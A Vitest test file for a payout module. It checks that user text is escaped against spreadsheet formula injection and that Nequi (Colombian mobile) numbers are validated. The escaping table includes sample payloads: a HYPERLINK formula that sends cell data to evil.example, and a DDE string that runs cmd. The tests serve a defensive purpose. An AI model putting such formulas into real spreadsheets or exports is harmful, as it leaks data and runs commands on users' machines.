/*
 * Table tests for the two text helpers behind a payout row: one turns user text into a cell that a
 * spreadsheet shows as it stands, the other accepts only Colombian mobile numbers.
 */
import { describe, expect, it } from 'vitest';
import { MAX_CELL_CHARS, isNequiNumber, sheetCell } from './payout-requests';

describe('a payout cell', () => {
  it.each([
    ['a formula', '=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")', `'=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")`],
    ['a command', "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"],
    ['a leading plus', '+57 300', "'+57 300"],
    ['a leading minus', '-1+1', "'-1+1"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', "'\r=1"],
    ['an e-mail that starts with "="', '=ana@kovra.test', "'=ana@kovra.test"],
    ['plain text', 'Ana "La" Pérez = 1', 'Ana "La" Pérez = 1'],
    ['an empty text', '', ''],
  ])('makes %s plain text', (_case, text, cell) => {
    expect(sheetCell(text)).toBe(cell);
  });

  it('caps a long text by characters, emoji counted once', () => {
    // Spreading counts code points, as the cap does; `.length` would give 512 here, two UTF-16
    // units per emoji.
    expect([...sheetCell('😀'.repeat(900_000))]).toHaveLength(MAX_CELL_CHARS);
    // The cap comes before the apostrophe, so "=" and 255 x's are kept and the result is 257
    // characters long.
    expect(sheetCell('=' + 'x'.repeat(900_000))).toBe(`'=${'x'.repeat(MAX_CELL_CHARS - 1)}`);
  });
});

describe('a Nequi number', () => {
  it.each<[string, boolean]>([
    ['3001234567', true],
    ['300 123 4567', true],
    ['+57 300 123 4567', true],
    ['6015551234', false], // a landline of Bogotá
    ['300123456', false],
    ['+1 202 555 0100', false],
    ['3001234567 ext 1', false],
    ['=1+1', false],
    ['', false],
  ])('%j: %s', (text, valid) => {
    expect(isNequiNumber(text)).toBe(valid);
  });
});
